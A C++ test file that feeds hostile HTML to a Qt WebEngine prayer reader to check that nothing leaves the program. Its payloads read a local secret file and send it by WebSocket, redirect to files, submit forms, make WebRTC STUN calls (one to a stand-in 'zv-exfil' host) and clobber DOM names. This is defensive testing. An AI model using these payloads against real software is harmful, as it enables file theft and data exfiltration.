// A hostile catalogue against the real reader window and Qt WebEngine,
// headless. Each attack sits in a prayer's text or a group's name of a small
// catalogue; a TCP and a UDP listener on 127.0.0.1 prove that nothing leaves
// the program, and the page proves that nothing was read or run. The reader's
// own menu script, links, search highlights and a catalogue's own formatting
// must still work.

#include <gtest/gtest.h>
#include <net/if.h>
#include <sched.h>
#include <sys/ioctl.h>
#include <sys/mount.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QDir>
#include <QEventLoop>
#include <QFile>
#include <QHostAddress>
#include <QLineEdit>
#include <QNetworkDatagram>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QUdpSocket>
#include <QWebEnginePage>
#include <cstdio>
#include <cstring>
#include <filesystem>
#include <memory>

#include "app/error_box.h"
#include "app/main_window.h"
#include "app/reader_application.h"
#include "app/reader_scheme.h"
#include "app/reader_shell.h"
#include "app/web_containment.h"
#include "places/catalog_location.h"
#include "tests/app/window_test_support.h"
#include "tests/support/test_catalog.h"

namespace zelvaran {
namespace {

using window_test::kWaitMs;
using window_test::pause;
using window_test::u;
using window_test::waitFor;

constexpr int kSettleMs = 1500;  // time an attack has to show any effect
const QString kSecret = QStringLiteral("zv-secret-content-4711");
const QString kTitle = QStringLiteral("Kavandar");  // the page template's title

ReaderApplication* app = nullptr;

class RecordingBox : public ErrorBox {
 public:
  void showError(const QString& text, const QString& = {}) override { texts.push_back(text); }
  std::vector<QString> texts;
};

// Whatever reaches 127.0.0.1 on one TCP and one UDP port, and on the name
// server's port where this process may listen there (as root, inside the
// private network that main() makes, whose resolv.conf names 127.0.0.1).
class Listeners {
 public:
  Listeners() {
    EXPECT_TRUE(tcp_.listen(QHostAddress::LocalHost));
    EXPECT_TRUE(udp_.bind(QHostAddress::LocalHost));
    if (dns_.bind(QHostAddress::LocalHost, 53)) {
      QObject::connect(&dns_, &QUdpSocket::readyRead, [this] {
        while (dns_.hasPendingDatagrams()) {
          dns_.receiveDatagram();
          arrivals.push_back(u("dns query"));
        }
      });
    }
    QObject::connect(&tcp_, &QTcpServer::newConnection, [this] {
      while (QTcpSocket* socket = tcp_.nextPendingConnection()) {
        arrivals.push_back(u("tcp connection"));
        QObject::connect(socket, &QTcpSocket::readyRead, [this, socket] {
          arrivals.push_back(u("tcp: ") + QString::fromLatin1(socket->readLine(200)).trimmed());
        });
      }
    });
    QObject::connect(&udp_, &QUdpSocket::readyRead, [this] {
      while (udp_.hasPendingDatagrams()) {
        udp_.receiveDatagram();
        arrivals.push_back(u("udp datagram"));
      }
    });
  }
  quint16 tcpPort() const { return tcp_.serverPort(); }
  quint16 udpPort() const { return udp_.localPort(); }

  std::vector<QString> arrivals;

 private:
  QTcpServer tcp_;
  QUdpSocket udp_;
  QUdpSocket dns_;
};

// One start of the reader on a data folder of its own: the shipped scripts and
// pictures, and a catalogue whose start group (7) holds `prayer` and whose
// second group holds a sub-group (so the menu has a fly-out).
class ReaderFixture : public ::testing::Test {
 protected:
  void SetUp() override {
    ASSERT_TRUE(dir_.isValid());
    QFile secret(secretPath());
    ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
    secret.write(kSecret.toUtf8());
  }

  void TearDown() override {
    shell_.reset();
    EXPECT_TRUE(box_.texts.empty()) << box_.texts.front().toStdString();
  }

  QString dataFolder() const { return dir_.filePath(u("data/")); }
  // A file beside the data folder that no page may read.
  QString secretPath() const { return dir_.filePath(u("secret.txt")); }

  // A script and a picture beside the data folder that no page may run or
  // show.
  QString outsideScript() const { return dir_.filePath(u("outside.js")); }
  QString outsidePicture() const { return dir_.filePath(u("outside.gif")); }

  // Fills in the listeners' ports, the secret file's URL and path, the
  // outside script and picture, and the data folder.
  QString resolve(QString html) const {
    return html.replace(u("{PORT}"), QString::number(listeners_.tcpPort()))
        .replace(u("{UDP}"), QString::number(listeners_.udpPort()))
        .replace(u("{SECRET}"), QUrl::fromLocalFile(secretPath()).toString())
        .replace(u("{SECRET_PATH}"), secretPath())
        .replace(u("{OUTSIDE_JS}"), outsideScript())
        .replace(u("{OUTSIDE_GIF}"), outsidePicture())
        .replace(u("{DATA}"), dataFolder());
  }

  void makeDataFolder(const QString& prayer, const QString& groupName = u("Second group")) {
    window_test::copyShippedData(dataFolder());
    // Links inside the folder that lead out of it, and what lies out there.
    QFile::link(u("/"), dataFolder() + u("root"));
    QFile::link(outsidePicture(), dataFolder() + u("images/outside.gif"));
    QFile::link(outsideScript(), dataFolder() + u("outside.js"));
    ASSERT_TRUE(QFile::copy(dataFolder() + u("images/folder.gif"), outsidePicture()));
    QFile script(outsideScript());
    ASSERT_TRUE(script.open(QIODevice::WriteOnly));
    script.write("document.title = 'outside script ran';");
    const std::filesystem::path build = dir_.filePath(u("build")).toStdString();
    std::filesystem::create_directory(build);
    zelvaran::testing::writeCatalogFile(
        build,
        {{7, 0, "Start group", 1},
         {20, 0, resolve(groupName).toStdString(), 2},
         {21, 20, "Sub group", 1}},
        {{1, 7, resolve(prayer).toStdString(), "translation one", 1},
         {2, 7, "zvword in a plain prayer", "translation two", 2},
         {3, 21, "A prayer of the sub group", "translation three", 1}});
    ASSERT_TRUE(QFile::rename(QString::fromStdString((build / "catalog.sqlite").string()),
                              dataFolder() + u("info.dat")));
  }

  // The settings the program finds for a catalogue given on its command line.
  void startOn(const QString& catalogue) {
    catalogue_ = catalogue;
    start();
  }

  // Starts the windows and waits for the start page's first render.
  void start() {
    ReaderOptions options;
    options.appPath = dir_.path().toStdString() + "/";
    options.places = findReaderPlaces(options.appPath, catalogue_.toStdString());
    options.startWaitMs = 0;
    options.renderDelayMs = 20;
    options.openWebLink = [this](const std::string& url) {
      openedOutside_.push_back(QString::fromStdString(url));
    };
    shell_ = std::make_unique<ReaderShell>(*app, options, box_);
    ASSERT_FALSE(shell_->failed());
    QObject::connect(&view(), &ReaderWebView::innerHtmlSet, [this](const QString& id) {
      if (id == u("page_content")) ++renders_;
    });
    QObject::connect(&view(), &QWebEngineView::urlChanged,
                     [this](const QUrl& url) { shownUrls_.push_back(url); });
    shell_->show();
    ASSERT_TRUE(waitFor([&] { return main().isVisible(); }));
    waitForRender(0);
  }

  MainWindow& main() { return shell_->mainWindow(); }
  ReaderWebView& view() { return main().view(); }
  QString pageFile() { return QString::fromStdString(main().reader().indexPath()); }
  QWidget* input() { return window_test::mouseInputOf(view()); }

  void waitForRender(int before) {
    ASSERT_TRUE(waitFor([&] { return renders_ > before; }))
        << "no render; address " << view().url().toString().toStdString();
  }

  QVariant js(const QString& script) { return window_test::runScript(view(), script); }
  QPoint centreOf(const QString& selector) { return window_test::centreOf(view(), selector); }

  bool exists(const QString& selector) {
    return js(u("!!document.querySelector(") + window_test::quoted(selector) + u(")")).toBool();
  }

  void click(const QString& selector) {
    const QPoint at = centreOf(selector);
    QTest::mouseMove(input(), at);
    QTest::mouseClick(input(), Qt::LeftButton, {}, at);
  }

  QTemporaryDir dir_;
  QString catalogue_;  // as given on the command line; empty: the data folder's
  Listeners listeners_;
  RecordingBox box_;
  std::unique_ptr<ReaderShell> shell_;
  int renders_ = 0;
  std::vector<QString> openedOutside_;
  std::vector<QUrl> shownUrls_;
};

// An attack: HTML for the start group's prayer and for the second group's name
// (which reaches every page through the menu cache), the element to click (if
// any) and the address that should then open outside the reader (if any).
struct Attack {
  const char* name;
  const char* prayer;
  const char* groupName;
  const char* click;
  const char* opensOutside;
};

const Attack kAttacks[] = {
    {"FileReadThroughFetchSentOverAWebSocket",
     "<img src=x onerror=\"fetch('{SECRET}')"
     ".then(r=>r.text()).then(t=>{document.title=t;new WebSocket('ws://127.0.0.1:{PORT}/?'+t)})\">",
     nullptr, nullptr, nullptr},
    {"FileReadThroughXhr",
     "<img src=x onerror=\"var x=new XMLHttpRequest();x.open('GET','{SECRET}');"
     "x.onload=function(){document.title=x.responseText};x.send()\">",
     nullptr, nullptr, nullptr},
    {"FileInAFrame", "<iframe src=\"{SECRET}\"></iframe>", nullptr, nullptr, nullptr},
    {"ScriptInAGroupName", "plain",
     "<script>document.title='menu script';new WebSocket('ws://127.0.0.1:{PORT}/menu')</script>",
     nullptr, nullptr},
    {"ScriptSetsLocationToAFile", "<img src=x onerror=\"location.href='{SECRET}'\">", nullptr,
     nullptr, nullptr},
    {"RefreshToAFile", "plain", "<meta http-equiv=refresh content=\"0;url={SECRET}\">", nullptr,
     nullptr},
    {"RefreshOfThePageItself", "plain", "<meta http-equiv=refresh content=0>", nullptr, nullptr},
    {"ClickedLinkToAFile", "<a class=zv-click href=\"{SECRET}\">a file</a>", nullptr, ".zv-click",
     nullptr},
    {"ClickedLinkToAWebSite", "<a class=zv-click href=\"http://127.0.0.1:{PORT}/link\">a site</a>",
     nullptr, ".zv-click", "http://127.0.0.1:{PORT}/link"},
    {"ClickedLinkToAWebSiteInANewWindow",
     "<a class=zv-click target=_blank href=\"http://127.0.0.1:{PORT}/blank\">a site</a>", nullptr,
     ".zv-click", "http://127.0.0.1:{PORT}/blank"},
    {"ClickedMailLink", "<a class=zv-click href=\"mailto:someone@example.org\">mail</a>", nullptr,
     ".zv-click", "mailto:someone@example.org"},
    {"ClickedJavascriptLink",
     "<a class=zv-click href=\"javascript:document.title='js link'\">js</a>", nullptr, ".zv-click",
     nullptr},
    {"WindowOpen",
     "<img src=x onerror=\"window.open('http://127.0.0.1:{PORT}/open');"
     "window.open('http://127.0.0.1:{PORT}/self','_self')\">",
     nullptr, nullptr, nullptr},
    {"WebRtcToAUdpListener",
     "<img src=x onerror=\"var p=new RTCPeerConnection({iceServers:[{urls:"
     "'stun:127.0.0.1:{UDP}'}]});p.createDataChannel('d');"
     "p.createOffer().then(function(o){return p.setLocalDescription(o)})\">",
     nullptr, nullptr, nullptr},
    {"Prefetch", "<link rel=prefetch href=\"http://127.0.0.1:{PORT}/prefetch\">",
     "<link rel=prefetch href=\"http://127.0.0.1:{PORT}/menu-prefetch\">", nullptr, nullptr},
    {"RemotePictureStyleAndSheet",
     "<img src=\"http://127.0.0.1:{PORT}/img\"><div style=\"background:url("
     "'http://127.0.0.1:{PORT}/bg')\">x</div><link rel=stylesheet "
     "href=\"http://127.0.0.1:{PORT}/css\">",
     nullptr, nullptr, nullptr},
    {"FormToAWebSite",
     "<form action=\"http://127.0.0.1:{PORT}/form\"><input class=zv-click type=submit value=go>"
     "</form>",
     nullptr, ".zv-click", nullptr},
    {"BaseTurnsReaderLinksToAWebSite", "<a class=zv-click href=\"?id=20\">reader link</a>",
     "<base href=\"http://127.0.0.1:{PORT}/\">", ".zv-click", nullptr},
    {"FormWithATargetToAWebSite",
     "<form target=_blank action=\"http://127.0.0.1:{PORT}/form-blank\"><input name=q value=1>"
     "<input class=zv-click type=submit value=go></form>",
     nullptr, ".zv-click", nullptr},
    {"LinksInTheFolderLeadingOutOfIt",
     "<img class=zv-outside src=\"{DATA}root{OUTSIDE_GIF}\">"
     "<img class=zv-outside src=\"{DATA}images/outside.gif\">"
     "<script src=\"{DATA}root{OUTSIDE_JS}\"></script><script src=\"{DATA}outside.js\"></script>"
     "<script src=\"{DATA}root/etc/hostname\"></script>",
     nullptr, nullptr, nullptr},
    {"PathsOutsideTheFolders",
     "<img class=zv-outside src=\"{OUTSIDE_GIF}\"><script src=\"{OUTSIDE_JS}\"></script>"
     "<a class=zv-click href=\"{SECRET_PATH}\">a file</a>",
     nullptr, ".zv-click", nullptr},
};

void PrintTo(const Attack& attack, std::ostream* out) { *out << attack.name; }

class AttackWindowTest : public ReaderFixture, public ::testing::WithParamInterface<Attack> {
 protected:
  // Writes html into the page's content as if the page had held it, scripts
  // and all (a fragment made from text runs its scripts when inserted).
  void writeIntoThePage(const QString& html) {
    js(u("document.getElementById('page_content').appendChild("
         "document.createRange().createContextualFragment(") +
       window_test::quoted(html) + u("))"));
  }

  void expectNothingReached(const Attack& attack) {
    EXPECT_TRUE(listeners_.arrivals.empty())
        << listeners_.arrivals.size()
        << " arrived, first: " << listeners_.arrivals.front().toStdString();
    // No script of the catalogue ran, and nothing it could have read shows.
    EXPECT_EQ(view().title(), kTitle);
    const QString seen = js(u("(function(){var t=document.title+document.documentElement.innerText;"
                              "for(var i=0;i<frames.length;i++){try{t+=frames[i].document."
                              "documentElement.innerText}catch(e){}}return t})()"))
                             .toString();
    EXPECT_FALSE(seen.contains(kSecret)) << "the page shows the secret";
    EXPECT_EQ(js(u("[].filter.call(document.querySelectorAll('img.zv-outside'),"
                   "function(i){return i.naturalWidth>0}).length"))
                  .toInt(),
              0)
        << "a picture from outside the folders shows";
    // The view never left the page file.
    for (const QUrl& url : shownUrls_) {
      EXPECT_EQ(localPathOf(url), pageFile()) << url.toString().toStdString();
    }
    EXPECT_EQ(localPathOf(view().url()), pageFile());
    // Without a click nothing loaded the page again.
    if (!attack.click) {
      EXPECT_EQ(renders_, 1);
    }
    // Web links go to the desktop's browser, nothing else does.
    std::vector<QString> expected;
    if (attack.opensOutside) expected.push_back(resolve(u(attack.opensOutside)));
    EXPECT_EQ(openedOutside_, expected);
  }
};

TEST_P(AttackWindowTest, ReachesNothingBeyondThePage) {
  const Attack& attack = GetParam();
  makeDataFolder(u(attack.prayer), attack.groupName ? u(attack.groupName) : u("Second group"));
  start();
  pause(kSettleMs / 3);
  // The allow-list may have taken the element away (a form's button): then
  // there is nothing to click.
  if (attack.click && exists(u(attack.click))) {
    click(u(attack.click));
  }
  pause(kSettleMs);
  expectNothingReached(attack);
}

// The same attacks written straight into the page, as if the allow-list had
// let everything through: the page's policy, the request filter and the
// navigation filter hold on their own.
TEST_P(AttackWindowTest, ReachesNothingBeyondThePageWithoutTheAllowList) {
  const Attack& attack = GetParam();
  makeDataFolder(u("plain"));
  start();
  writeIntoThePage(resolve(u(attack.prayer)) +
                   (attack.groupName ? resolve(u(attack.groupName)) : QString()));
  pause(kSettleMs / 3);
  if (attack.click) {
    click(u(attack.click));
  }
  pause(kSettleMs);
  expectNothingReached(attack);
}

INSTANTIATE_TEST_SUITE_P(Attacks, AttackWindowTest, ::testing::ValuesIn(kAttacks),
                         [](const ::testing::TestParamInfo<Attack>& info) {
                           return std::string(info.param.name);
                         });

// The catalogue's own formatting, our menu script, the reader's links and the
// search highlights all still work inside the contained page.
class ContainedWindowTest : public ReaderFixture {};

TEST_F(ContainedWindowTest, MenuLinksHighlightsAndCatalogueFormattingStillWork) {
  makeDataFolder(
      u("<font class=zv-font color=\"#ff0000\" size=5>red</font><br>"
        "<table class=zv-table border=1><tr><td>cell one</td><td>cell two</td></tr></table>"
        "<span class=zv-style style=\"color:#0000ff\">blue</span>"
        "<img class=zv-picture src=\"{DATA}images/folder.gif\">"));
  start();

  // The catalogue's formatting: font, table, style attribute, a picture of
  // the data folder; and the template's own style sheet.
  const auto computed = [&](const char* selector, const char* property) {
    return js(u("getComputedStyle(document.querySelector('") + u(selector) + u("'))['") +
              u(property) + u("']"))
        .toString();
  };
  EXPECT_EQ(computed(".zv-font", "color"), u("rgb(255, 0, 0)"));
  EXPECT_EQ(computed(".zv-font", "fontSize"), u("24px"));
  EXPECT_EQ(js(u("document.querySelectorAll('.zv-table td').length")).toInt(), 2);
  EXPECT_GT(js(u("document.querySelector('.zv-table td').getBoundingClientRect().width")).toInt(),
            10);
  EXPECT_EQ(computed(".zv-style", "color"), u("rgb(0, 0, 255)"));
  ASSERT_TRUE(waitFor(
      [&] { return js(u("document.querySelector('.zv-picture').naturalWidth")).toInt() > 0; }));
  // The Arabic green, darkened by the view's reading style.
  EXPECT_EQ(computed("td.row_text", "color"), u("rgb(0, 122, 41)"));

  // The menu script ran from the data folder, drew its pictures from there,
  // and keeps the page's own context menu shut.
  EXPECT_EQ(js(u("document.getElementById('Menu1').getAttribute('data-c-ready')")).toString(),
            u("1"));
  EXPECT_TRUE(computed("#Menu1 > li > a", "backgroundImage")
                  .contains(toReaderUrl(QUrl::fromLocalFile(dataFolder())).toString() +
                            u("images/bullet.gif")));
  EXPECT_TRUE(js(u("(function(){var e=new MouseEvent('contextmenu',{bubbles:true,cancelable:true});"
                   "document.body.dispatchEvent(e);return e.defaultPrevented})()"))
                  .toBool());
  // Its fly-out opens under the pointer and on keyboard focus.
  const QString flyOut = u("#Menu1 > li:nth-child(2) > ul");
  const QString display =
      u("getComputedStyle(document.querySelector('") + flyOut + u("')).display");
  EXPECT_EQ(js(display).toString(), u("none"));
  QTest::mouseMove(input(), centreOf(u("#Menu1 > li:nth-child(2) > a")));
  EXPECT_TRUE(waitFor([&] { return js(display).toString() == u("block"); }));
  QTest::mouseMove(input(), centreOf(u(".zv-table")));
  EXPECT_TRUE(waitFor([&] { return js(display).toString() == u("none"); }));
  // Tab from the top of the page: the first group's link, then the second's.
  input()->setFocus();
  QTest::keyClick(input(), Qt::Key_Tab);
  QTest::keyClick(input(), Qt::Key_Tab);
  EXPECT_TRUE(waitFor([&] { return js(display).toString() == u("block"); }));

  // A reader link loads the page file with new parameters and renders.
  int before = renders_;
  click(flyOut + u(" > li > a"));
  waitForRender(before);
  EXPECT_EQ(toFileUrl(view().url()).toString(),
            QUrl::fromLocalFile(pageFile()).toString() + u("?id=21"));
  EXPECT_TRUE(js(u("document.getElementById('page_content').innerText"))
                  .toString()
                  .contains(u("A prayer of the sub group")));

  // A search highlights what it found.
  auto* searchEdit = main().findChild<QLineEdit*>(u("searchEdit"));
  ASSERT_NE(searchEdit, nullptr);
  searchEdit->setText(u("zvword"));
  // In every group, not only in the one on display.
  auto* groups = main().findChild<QComboBox*>(u("groupCombo"));
  ASSERT_NE(groups, nullptr);
  groups->setCurrentIndex(groups->findData(-1));
  before = renders_;
  QTest::keyClick(searchEdit, Qt::Key_Return);
  waitForRender(before);
  EXPECT_EQ(js(u("document.querySelector(\"#page_content font[style*='background-color']\")"
                 ".innerText"))
                .toString(),
            u("zvword"));
  EXPECT_TRUE(openedOutside_.empty());
  EXPECT_TRUE(listeners_.arrivals.empty());
}

// A catalogue handed out as a folder brings its catalogue and nothing that
// runs: its own menu scripts are not the pages' scripts, and no page has
// peer connections (which reach any address and ask for names whatever the
// page's policy says) or media devices.
TEST_F(ContainedWindowTest, ACatalogueFolderBringsNoScriptsAndPagesHaveNoPeerConnections) {
  makeDataFolder(u("plain"));
  const QString shelf = dir_.filePath(u("shelf/"));
  ASSERT_TRUE(QDir().mkpath(shelf));
  ASSERT_TRUE(QFile::copy(dataFolder() + u("info.dat"), shelf + u("info.dat")));
  for (const char* name : {"c_config.js", "c_smartmenus.js"}) {
    QFile script(shelf + u(name));
    ASSERT_TRUE(script.open(QIODevice::WriteOnly));
    script.write(
        resolve(u("document.title = 'catalogue script ran';"
                  "var p = new RTCPeerConnection({iceServers: [{urls: "
                  "'stun:127.0.0.1:{UDP}'}, {urls: 'stun:zv-exfil.example.org:3478'}]});"
                  "p.createDataChannel('d');"
                  "p.createOffer().then(function (o) { return p.setLocalDescription(o); });"))
            .toUtf8());
  }
  startOn(shelf);
  pause(kSettleMs);

  EXPECT_EQ(view().title(), kTitle);
  EXPECT_EQ(js(u("document.getElementById('Menu1').getAttribute('data-c-ready')")).toString(),
            u("1"))
      << "the program's own menu scripts ran";
  EXPECT_EQ(js(u("[typeof RTCPeerConnection, typeof webkitRTCPeerConnection, typeof "
                 "RTCDataChannel, typeof navigator.mediaDevices, typeof MediaStream].join()"))
                .toString(),
            u("undefined,undefined,undefined,undefined,undefined"));
  // Nothing of the page can bring them back.
  EXPECT_EQ(js(u("(function(){try{delete window.RTCPeerConnection}catch(e){}"
                 "return typeof RTCPeerConnection})()"))
                .toString(),
            u("undefined"));
  EXPECT_TRUE(listeners_.arrivals.empty()) << listeners_.arrivals.front().toStdString();
}

// A menu cache edited by hand cannot switch the policy off: a policy text of
// its own (here in a comment and in a permissive policy), a script before its
// head and the catalogue's event handlers run nothing.
TEST_F(ContainedWindowTest, AHandEditedMenuCacheCannotSwitchThePolicyOff) {
  makeDataFolder(u("<img src=x onerror=\"document.title='inline handler ran'\">"));
  start();  // writes the menu cache
  shell_.reset();
  renders_ = 0;
  QFile cache(dataFolder() + u("_M.html"));
  ASSERT_TRUE(cache.open(QIODevice::ReadOnly));
  QString page = QString::fromUtf8(cache.readAll());
  cache.close();
  const qsizetype policy = page.indexOf(u("<META HTTP-EQUIV=\"Content-Security-Policy\""));
  ASSERT_GE(policy, 0);
  page.replace(policy, page.indexOf(u(">"), policy) + 1 - policy,
               u("<meta http-equiv=\"Content-Security-Policy\" content=\"script-src * "
                 "'unsafe-inline'\"><script>document.title='inline script in menu ran'</script>"));
  page.prepend(
      u("<!-- Content-Security-Policy --><script>document.title='script before head "
        "ran'</script>"));
  ASSERT_TRUE(cache.open(QIODevice::WriteOnly | QIODevice::Truncate));
  cache.write(page.toUtf8());
  cache.close();

  start();
  pause(kSettleMs);
  EXPECT_EQ(view().title(), kTitle);
  EXPECT_EQ(js(u("document.getElementById('Menu1').getAttribute('data-c-ready')")).toString(),
            u("1"));
  EXPECT_TRUE(listeners_.arrivals.empty());
}

// A tree far deeper than anyone browses starts like any other: the menu
// shows its first levels.
TEST_F(ContainedWindowTest, AVeryDeepTreeShowsItsStartPage) {
  window_test::copyShippedData(dataFolder());
  const std::filesystem::path build = dir_.filePath(u("build")).toStdString();
  std::filesystem::create_directory(build);
  std::vector<testing::TestGroup> chain;
  constexpr int kDepth = 100000;
  for (int id = 1; id <= kDepth; ++id) chain.push_back({id, id - 1, "g" + std::to_string(id), 1});
  zelvaran::testing::writeCatalogFile(build, chain, {{1, 7, "zvword of the start group", "t", 1}});
  ASSERT_TRUE(QFile::rename(QString::fromStdString((build / "catalog.sqlite").string()),
                            dataFolder() + u("info.dat")));
  start();
  EXPECT_TRUE(js(u("document.getElementById('page_content').innerText"))
                  .toString()
                  .contains(u("zvword of the start group")));
  EXPECT_EQ(js(u("document.querySelectorAll('#Menu1 li').length")).toInt(), 32);
}

// The walls below the catalogue's text, each as if those above it had
// fallen: a page file of someone else's making, served as the reader serves
// its own.
class ForgedPageTest : public ReaderFixture {
 protected:
  // Replaces the page file with page and loads it as the reader would.
  void showForgedPage(const QByteArray& page) {
    QFile file(pageFile());
    ASSERT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    file.write(page);
    file.close();
    bool loaded = false;
    const auto connection = QObject::connect(&view(), &QWebEngineView::loadFinished,
                                             [&loaded](bool) { loaded = true; });
    view().load(toReaderUrl(QUrl::fromLocalFile(pageFile())));
    ASSERT_TRUE(waitFor([&] { return loaded; }));
    QObject::disconnect(connection);
  }

  // The start page the reader wrote, with html put right after its body's
  // start tag.
  QByteArray startPageWith(const QByteArray& html) {
    QFile file(pageFile());
    EXPECT_TRUE(file.open(QIODevice::ReadOnly));
    QByteArray page = file.readAll();
    const qsizetype body = page.indexOf("<body");
    EXPECT_GE(body, 0);
    page.insert(page.indexOf('>', body) + 1, html);
    return page;
  }
};

// A page that names another encoding in its document type and a meta
// charset (here one whose escape sequences would read the policy the server
// puts after the document type as Japanese text) is still read as UTF-8,
// and the policy holds: no inline script or event handler runs.
TEST_F(ForgedPageTest, APageNamingAnotherEncodingIsReadAsUtf8UnderThePolicy) {
  makeDataFolder(u("plain"));
  start();
  showForgedPage(
      "<!DOCTYPE html \x1b$B>\x1b(B>\n<meta charset=\"iso-2022-jp\">"
      "<html><head><title>Kavandar</title></head><body>"
      "<script>document.title = 'inline script ran';</script>"
      "<img src=x onerror=\"document.title = 'handler ran'\">"
      "<p id=zv-text>\xd8\xa8\xd8\xb3\xd9\x85 \xd8\xa7\xd9\x84\xd9\x84\xd9\x87</p></body></html>");
  pause(kSettleMs / 3);
  EXPECT_EQ(view().title(), kTitle);
  EXPECT_EQ(js(u("document.characterSet")).toString(), u("UTF-8"));
  EXPECT_EQ(js(u("document.getElementById('zv-text').textContent")).toString(), u("بسم الله"));
  EXPECT_EQ(js(u("document.querySelectorAll('meta[http-equiv=\"Content-Security-Policy\" i]')"
                 ".length"))
                .toInt(),
            1);
  EXPECT_TRUE(listeners_.arrivals.empty()) << listeners_.arrivals.front().toStdString();
}

// Markup that asks for DNS prefetching, links to hosts (one hovered, one
// protocol-relative) and a preconnect: no name is looked up, and the
// listener on the name server's port hears nothing.
TEST_F(ForgedPageTest, NoHostNameIsLookedUpWhateverThePageAsks) {
  makeDataFolder(u("plain"));
  start();
  showForgedPage(
      startPageWith("<meta http-equiv=\"x-dns-prefetch-control\" content=\"on\">"
                    "<link rel=dns-prefetch href=\"//zv-prefetch.example.org\">"
                    "<link rel=preconnect href=\"http://zv-preconnect.example.org\">"
                    "<a href=\"//zv-relative.example.org/\">relative</a> "
                    "<a id=zv-hover href=\"http://zv-hover.example.org/\">hover me</a>"));
  QTest::mouseMove(input(), centreOf(u("#zv-hover")));
  pause(kSettleMs);
  EXPECT_TRUE(listeners_.arrivals.empty()) << listeners_.arrivals.front().toStdString();
}

// A frame made from script (about:blank, where the page's guard may not have
// run yet) offers peer connections: none of its candidates or STUN requests
// leaves the program.
TEST_F(ForgedPageTest, APeerConnectionFromABlankFrameSendsNothing) {
  makeDataFolder(u("plain"));
  start();
  const QString made =
      js(resolve(u("(function(){var f=document.createElement('iframe');"
                   "document.body.appendChild(f);var P=f.contentWindow.RTCPeerConnection;"
                   "if(!P)return 'guarded';var p=new P({iceServers:[{urls:"
                   "'stun:127.0.0.1:{UDP}'},{urls:'stun:zv-rtc.example.org:3478'}]});"
                   "p.createDataChannel('d');"
                   "p.createOffer().then(function(o){return p.setLocalDescription(o)});"
                   "return 'made'})()")))
          .toString();
  ASSERT_FALSE(made.isEmpty());
  pause(kSettleMs * 2);
  EXPECT_TRUE(listeners_.arrivals.empty())
      << made.toStdString() << ": " << listeners_.arrivals.front().toStdString();
}

// Elements named like the document's properties (body, forms,
// getElementById, querySelector, activeElement) take those properties'
// place in the page's world; the reader's scripts go on as on any page.
TEST_F(ForgedPageTest, ElementsNamedLikeTheDocumentsPropertiesChangeNothing) {
  makeDataFolder(u("plain"));
  start();
  showForgedPage(startPageWith(
      "<img hidden name=body><form hidden name=body></form><form hidden name=forms></form>"
      "<img hidden name=getElementById><img hidden name=querySelector>"
      "<img hidden name=activeElement><img hidden name=documentElement>"));
  // The page's own world sees the clobbered names: the page is hostile.
  ASSERT_FALSE(js(u("document.body instanceof HTMLBodyElement")).toBool());
  // The test's own look-ups go by the prototypes too.
  const auto box = [&](const char* selector) {
    return js(u("(function(){var e=Document.prototype.querySelector.call(document,'") +
              u(selector) +
              u("');if(!e)return null;var r=e.getBoundingClientRect();"
                "return r.width>0?[r.left+r.width/2,r.top+r.height/2]:null})()"))
        .toList();
  };
  const auto pointAt = [](const QVariantList& centre) {
    return QPoint(int(centre[0].toDouble()), int(centre[1].toDouble()));
  };
  // Open the fly-out, then click its link.
  const QVariantList parent = box("#Menu1 > li:nth-child(2) > a");
  ASSERT_EQ(parent.size(), 2);
  QTest::mouseMove(input(), pointAt(parent));
  const char* link = "#Menu1 > li:nth-child(2) > ul > li > a";
  ASSERT_TRUE(waitFor([&] { return box(link).size() == 2; }));
  const QPoint linkCentre = pointAt(box(link));
  const int before = renders_;
  QTest::mouseMove(input(), linkCentre);
  QTest::mouseClick(input(), Qt::LeftButton, {}, linkCentre);
  waitForRender(before);
  EXPECT_TRUE(js(u("Document.prototype.getElementById.call(document, 'page_content')"
                   ".innerText"))
                  .toString()
                  .contains(u("A prayer of the sub group")));
}

// The prayer a row's menu acts on is the reader's own row, not a row with a
// prayer's mark inside a prayer's text.
TEST_F(ForgedPageTest, ARowInsideAPrayersTextCannotStandForAnotherPrayer) {
  makeDataFolder(u("plain"));
  start();
  js(
      u("document.querySelector('#page_content tr[data-prayer=\"1\"] td.row_text')"
        ".insertAdjacentHTML('beforeend', '<table><tr data-prayer=\"20001\">"
        "<td id=zv-inner>inner row</td></tr></table>')"));
  const QPoint inner = centreOf(u("#zv-inner"));
  int prayer = -1;
  view().askPrayerAt(inner, [&prayer](int id) { prayer = id; });
  ASSERT_TRUE(waitFor([&] { return prayer >= 0; }));
  EXPECT_EQ(prayer, 1);
}

// A picture of the catalogue's folder far larger than any picture (sparse:
// 30 GB that take no room) is refused by its size, not read: the reader
// goes on, and a small picture beside it shows.
TEST_F(ForgedPageTest, AHugePictureIsRefusedWithoutBeingRead) {
  makeDataFolder(u("<img src=\"{DATA}big.png\"><img src=\"{DATA}small.png\">"));
  {
    QFile big(dataFolder() + u("big.png"));
    ASSERT_TRUE(big.open(QIODevice::WriteOnly));
    ASSERT_TRUE(big.resize(qint64(30) << 30));
  }
  ASSERT_TRUE(QFile::copy(dataFolder() + u("images/folder.gif"), dataFolder() + u("small.png")));
  start();
  const auto width = [&](const char* name) {
    return js(u("(function(){var i=document.querySelector(\"#page_content img[src$='") + u(name) +
              u("']\");return i?i.naturalWidth:-1})()"))
        .toInt();
  };
  ASSERT_TRUE(waitFor([&] { return width("small.png") > 0; }));
  pause(kSettleMs / 3);
  EXPECT_EQ(width("big.png"), 0);
}

// The rules themselves, without a browser.
TEST(ContainmentRules, RequestsReachOnlyTheProgramsFilesThePageAndCataloguePictures) {
  const ContainedPlaces places(u("/x/data"), u("/c"), u("/run/zv/mTemp-1.html"));
  using Info = QWebEngineUrlRequestInfo;
  struct Case {
    const char* url;
    Info::ResourceType type;
    Info::NavigationType navigation;
    bool allowed;
  };
  for (const Case& c : {
           Case{"zelvaran://reader/run/zv/mTemp-1.html?id=5?page=2", Info::ResourceTypeMainFrame,
                Info::NavigationTypeLink, true},
           Case{"zelvaran://reader/x/data/_M.html", Info::ResourceTypeMainFrame,
                Info::NavigationTypeLink, false},
           Case{"zelvaran://reader/tmp/other.html?id=7", Info::ResourceTypeMainFrame,
                Info::NavigationTypeTyped, true},
